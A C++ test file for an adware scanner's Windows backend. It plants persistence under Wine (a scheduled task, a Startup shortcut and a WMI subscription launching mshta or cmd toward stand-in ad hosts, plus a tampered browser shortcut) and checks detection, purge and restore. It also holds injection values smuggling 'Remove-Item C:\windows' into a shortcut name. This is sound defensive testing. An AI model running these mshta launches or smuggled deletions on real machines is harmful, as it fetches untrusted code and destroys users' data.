// The Windows backend's PowerShell steps against the running system: a
// stand-in powershell.exe (Wine's own prints nothing) answers the
// program's scripts from Wine through Win32. A task in the Task Scheduler,
// a Startup shortcut, a tampered desktop shortcut, a process started from
// Temp and a WMI subscription are found, purged and put back, through the
// real bridge: its quoting, its output decoding, its exit codes.

#include "AdwareScanner.h"
#include "detectors/scripts.h"
#include "platform/PowerShell.h"
#include "platform/win32/Win32Platform.h"
#include "support/TempDir.h"
#include "text/Utf8.h"

#include <gtest/gtest.h>

#ifndef WIN32_LEAN_AND_MEAN
#define WIN32_LEAN_AND_MEAN
#endif
#include <windows.h>
// after windows.h, which they need
#include <objbase.h>
#include <shlobj.h>

#include <algorithm>
#include <filesystem>
#include <fstream>
#include <set>

using namespace orvane;
using namespace orvane::testing;
namespace fs = std::filesystem;

namespace {

std::wstring wide(const std::string& s) {
    const auto u = text::to_utf16(s);
    return std::wstring(u.begin(), u.end());
}

fs::path own_folder() {
    wchar_t self[MAX_PATH];
    const DWORD n = GetModuleFileNameW(nullptr, self, MAX_PATH);
    return fs::path(std::wstring(self, n)).parent_path();
}

// The stand-in where the backend looks first, Wine's own program set aside
// for the test's time and put back after it.
class StandIn {
public:
    StandIn() {
        wchar_t sys[MAX_PATH];
        const UINT n = GetSystemDirectoryW(sys, MAX_PATH);
        const fs::path system(std::wstring(sys, n));
        target_ = system / L"powershell.exe";
        if (!fs::exists(target_)) target_ = system / L"WindowsPowerShell" / L"v1.0" / L"powershell.exe";
        fs::create_directories(target_.parent_path());
        if (fs::exists(target_)) {
            saved_ = target_;
            saved_ += L".orvane-test-saved";
            fs::rename(target_, saved_);
        }
        ok_ = fs::copy_file(own_folder() / L"standin_powershell.exe", target_, fs::copy_options::overwrite_existing);
    }
    StandIn(const StandIn&) = delete;
    StandIn& operator=(const StandIn&) = delete;
    ~StandIn() {
        std::error_code ec;
        fs::remove(target_, ec);
        if (!saved_.empty()) fs::rename(saved_, target_, ec);
    }
    bool ok() const { return ok_; }

private:
    fs::path target_, saved_;
    bool ok_ = false;
};

struct Com {
    HRESULT init = CoInitializeEx(nullptr, COINIT_APARTMENTTHREADED);
    ~Com() {
        if (SUCCEEDED(init)) CoUninitialize();
    }
};

// Room for a shortcut's arguments, in UTF-16 units.
constexpr int kArgumentUnits = 4096;

// Writes a shortcut through the shell's own IShellLinkW.
void make_link(const fs::path& at, const std::wstring& target, const std::wstring& arguments) {
    IShellLinkW* link = nullptr;
    ASSERT_TRUE(SUCCEEDED(CoCreateInstance(CLSID_ShellLink, nullptr, CLSCTX_INPROC_SERVER, IID_IShellLinkW,
                                           reinterpret_cast<void**>(&link))));
    link->SetPath(target.c_str());
    link->SetArguments(arguments.c_str());
    IPersistFile* file = nullptr;
    ASSERT_TRUE(SUCCEEDED(link->QueryInterface(IID_IPersistFile, reinterpret_cast<void**>(&file))));
    EXPECT_TRUE(SUCCEEDED(file->Save(at.wstring().c_str(), TRUE)));
    file->Release();
    link->Release();
}

std::wstring link_arguments(const fs::path& at) {
    IShellLinkW* link = nullptr;
    if (FAILED(CoCreateInstance(CLSID_ShellLink, nullptr, CLSCTX_INPROC_SERVER, IID_IShellLinkW,
                                reinterpret_cast<void**>(&link))))
        return L"<no shell link>";
    IPersistFile* file = nullptr;
    std::wstring out = L"<unreadable>";
    if (SUCCEEDED(link->QueryInterface(IID_IPersistFile, reinterpret_cast<void**>(&file)))) {
        if (SUCCEEDED(file->Load(at.wstring().c_str(), STGM_READ))) {
            wchar_t args[kArgumentUnits] = {};
            link->GetArguments(args, kArgumentUnits);
            out = args;
        }
        file->Release();
    }
    link->Release();
    return out;
}

fs::path known_folder(int csidl) {
    wchar_t path[MAX_PATH];
    if (FAILED(SHGetFolderPathW(nullptr, csidl | CSIDL_FLAG_CREATE, nullptr, 0, path))) return {};
    return path;
}

std::string file_bytes(const fs::path& p) {
    std::ifstream in(p, std::ios::binary);
    return std::string(std::istreambuf_iterator<char>(in), {});
}

DWORD run_wait(std::wstring line) {
    STARTUPINFOW si{};
    si.cb = sizeof si;
    PROCESS_INFORMATION pi{};
    if (!CreateProcessW(nullptr, line.data(), nullptr, nullptr, FALSE, CREATE_NO_WINDOW, nullptr, nullptr, &si, &pi))
        return 0xFFFFFFFF;
    WaitForSingleObject(pi.hProcess, 60000);
    DWORD code = 0xFFFFFFFE;
    GetExitCodeProcess(pi.hProcess, &code);
    CloseHandle(pi.hProcess);
    CloseHandle(pi.hThread);
    return code;
}

}  // namespace

// Only the program's own scripts are answered, each as a whole; a file
// name that tries to end the literal is read as one name.
TEST(Win32StandIn, AnswersOnlyTheProgramsOwnScripts) {
    StandIn standin;
    ASSERT_TRUE(standin.ok());
    Win32Platform p;
    for (const std::string& other :
         {std::string("Get-Process | ConvertTo-Json"), std::string(kPowerShellPrefix) + "Get-Process | ConvertTo-Json",
          std::string(kPowerShellPrefix) + scripts::kListProcesses + "; Remove-Item C:\\x",
          std::string(kPowerShellPrefix) + "$s = 1; " + scripts::kListScheduledTasks}) {
        const ProcessOutput out = p.run_powershell(other);
        ASSERT_TRUE(out.started) << out.error;
        EXPECT_EQ(out.exit_code, 1) << other;
        EXPECT_TRUE(out.stdout_bytes.empty()) << other;
    }
    AdwareScanner scanner([](const std::string&) {}, std::make_shared<Win32Platform>());
    const auto link =
        scanner.run_powershell_json(scripts::query_shortcut("C:\\nowhere\\x.lnk'); Remove-Item C:\\windows; ('y’.lnk"));
    ASSERT_TRUE(link.has_value());
    EXPECT_EQ(link->value("TargetPath", "?"), "");  // not there: an empty shortcut, as CreateShortcut gives
}

TEST(Win32StandIn, TaskShortcutsProcessAndSubscriptionAreFoundPurgedAndPutBack) {
    StandIn standin;
    ASSERT_TRUE(standin.ok());
    Com com;
    TempDir tmp;

    // A subscription, which Wine cannot hold, from the stand-in's fixture.
    const fs::path wmi = tmp.path() / L"wmi.json";
    std::ofstream(wmi, std::ios::binary) << R"([{"Class": "CommandLineEventConsumer", "Name": "PopUpdater",
                "Command": "cmd.exe /c start https://pop.adnet.example/land",
                "Filters": ["PopTimer"], "Queries": ["SELECT * FROM __TimerEvent WHERE TimerID='pop'"]}])";
    ASSERT_TRUE(SetEnvironmentVariableW(L"ORVANE_STANDIN_WMI", wmi.wstring().c_str()));
    struct Unset {
        ~Unset() { SetEnvironmentVariableW(L"ORVANE_STANDIN_WMI", nullptr); }
    } unset;

    // A task, written where the scheduler keeps its definitions. Wine's
    // scheduler stores a task registered through it with an empty <Exec/>
    // (it does not write the command back), so the planted one is a file,
    // as Windows' own scheduler would have left it.
    const std::string task = "\\OrvaneStandIn\\PopTask";
    wchar_t sys[MAX_PATH];
    const fs::path system(std::wstring(sys, GetSystemDirectoryW(sys, MAX_PATH)));
    const std::wstring schtasks = (system / L"schtasks.exe").wstring();
    fs::create_directories(system / L"tasks" / L"OrvaneStandIn");
    std::ofstream(system / L"tasks" / L"OrvaneStandIn" / L"PopTask", std::ios::binary)
        << "<?xml version=\"1.0\"?><Task version=\"1.2\" "
           "xmlns=\"http://schemas.microsoft.com/windows/2004/02/mit/task\"><Actions><Exec>"
           "<Command>mshta.exe</Command><Arguments>https://ads.adnet.example/pop.hta</Arguments>"
           "</Exec></Actions></Task>";
    struct TaskGone {
        std::wstring schtasks, task;
        fs::path folder;
        ~TaskGone() {
            run_wait(L"\"" + schtasks + L"\" /delete /tn " + task + L" /f");
            std::error_code ec;
            fs::remove_all(folder, ec);
        }
    } task_gone{schtasks, wide(task), system / L"tasks" / L"OrvaneStandIn"};

    // A shortcut in the user's Startup folder and a browser's on the desktop.
    const fs::path startup = known_folder(CSIDL_STARTUP) / L"PopStart.lnk";
    const fs::path desktop = known_folder(CSIDL_DESKTOPDIRECTORY) / L"Chrome.lnk";
    make_link(startup, L"C:\\windows\\system32\\mshta.exe", L"https://pop.adnet.example/startup");
    make_link(desktop, L"C:\\Program Files\\Google\\Chrome\\Application\\chrome.exe",
              L"https://ads.adnet.example/desk");
    const std::string startup_bytes = file_bytes(startup);
    ASSERT_FALSE(startup_bytes.empty());
    struct FilesGone {
        std::vector<fs::path> files;
        ~FilesGone() {
            std::error_code ec;
            for (const auto& f : files) fs::remove_all(f, ec);
        }
    } files_gone{{startup, desktop}};

    // A program started from Temp that opens an ad page, as such helpers do.
    const fs::path helper = known_folder(CSIDL_LOCAL_APPDATA) / L"Temp" / L"OrvaneStandIn";
    fs::create_directories(helper);
    files_gone.files.push_back(helper);
    wchar_t self[MAX_PATH];
    const DWORD self_len = GetModuleFileNameW(nullptr, self, MAX_PATH);
    ASSERT_TRUE(fs::copy_file(std::wstring(self, self_len), helper / L"rundll32.exe"));
    std::wstring line = L"\"" + (helper / L"rundll32.exe").wstring() + L"\" --child-sleep http://pop.adnet.example/";
    STARTUPINFOW si{};
    si.cb = sizeof si;
    PROCESS_INFORMATION pi{};
    ASSERT_TRUE(
        CreateProcessW(nullptr, line.data(), nullptr, nullptr, FALSE, CREATE_NO_WINDOW, nullptr, nullptr, &si, &pi));
    struct ProcessGone {
        PROCESS_INFORMATION pi;
        ~ProcessGone() {
            TerminateProcess(pi.hProcess, 0);
            WaitForSingleObject(pi.hProcess, 5000);
            CloseHandle(pi.hProcess);
            CloseHandle(pi.hThread);
        }
    } process_gone{pi};

    auto platform = std::make_shared<Win32Platform>();
    AdwareScanner scanner([](const std::string&) {}, platform);
    const std::string process_name = "실행 프로세스: rundll32.exe (PID: " + std::to_string(pi.dwProcessId) + ")";
    const std::set<std::string> planted = {"작업 스케줄러: PopTask", "시작 폴더: PopStart.lnk",
                                           "브라우저 바로가기 변조: Chrome.lnk", process_name, "WMI 구독: PopUpdater"};
    const auto ours = [&] {
        ThreatList all;
        for (auto part :
             {scanner.scan_scheduled_tasks(), scanner.scan_startup_folder(), scanner.scan_browser_shortcuts(),
              scanner.scan_suspicious_processes(), scanner.scan_system_persistence()})
            for (auto& t : part)
                if (planted.count(t.name)) all.push_back(t);
        return all;
    };
    const auto names = [](const ThreatList& l) {
        std::multiset<std::string> out;
        for (const auto& t : l) out.insert(t.name);
        return out;
    };
    const ThreatList found = ours();
    ASSERT_EQ(names(found), std::multiset<std::string>(planted.begin(), planted.end()));

    // Purged: the task gone from the scheduler, the Startup link in the
    // quarantine, the desktop link without its address, the process ended,
    // the subscription removed.
    const PurgeOutcome purge = scanner.purge(found);
    ASSERT_EQ(purge.items.size(), found.size());
    for (std::size_t i = 0; i < found.size(); ++i)
        EXPECT_EQ(purge.items[i].status, purge_status::kRemoved) << found[i].name << ": " << purge.items[i].line;
    EXPECT_EQ(platform->scheduled_task_exists(task), std::optional<bool>(false));
    EXPECT_FALSE(fs::exists(startup));
    EXPECT_EQ(link_arguments(desktop), L"");
    EXPECT_EQ(WaitForSingleObject(pi.hProcess, 10000), WAIT_OBJECT_0);
    EXPECT_EQ(file_bytes(wmi), "[]");
    EXPECT_TRUE(ours().empty()) << ::testing::PrintToString(names(ours()));

    // Put back: all but the process and the subscription, which cannot be
    // started or made again, and say so.
    const auto restored = scanner.restore_items(purge.restore_point_path);
    EXPECT_EQ(restored.restored, 3) << ::testing::PrintToString(restored.lines);
    EXPECT_EQ(restored.left, 2) << ::testing::PrintToString(restored.lines);
    const std::string all = ::testing::PrintToString(restored.lines);
    EXPECT_NE(all.find("an ended process cannot be started again"), std::string::npos) << all;
    EXPECT_NE(all.find("a removed WMI subscription is not created again"), std::string::npos) << all;
    EXPECT_EQ(platform->scheduled_task_exists(task), std::optional<bool>(true));
    EXPECT_EQ(file_bytes(startup), startup_bytes);
    EXPECT_EQ(link_arguments(desktop), L"https://ads.adnet.example/desk");
    // The task is registered again through the scheduler, which under Wine
    // keeps no command (above); the shortcuts are found again.
    const auto again = names(ours());
    for (const char* back : {"시작 폴더: PopStart.lnk", "브라우저 바로가기 변조: Chrome.lnk"})
        EXPECT_EQ(again.count(back), 1u) << back;
}
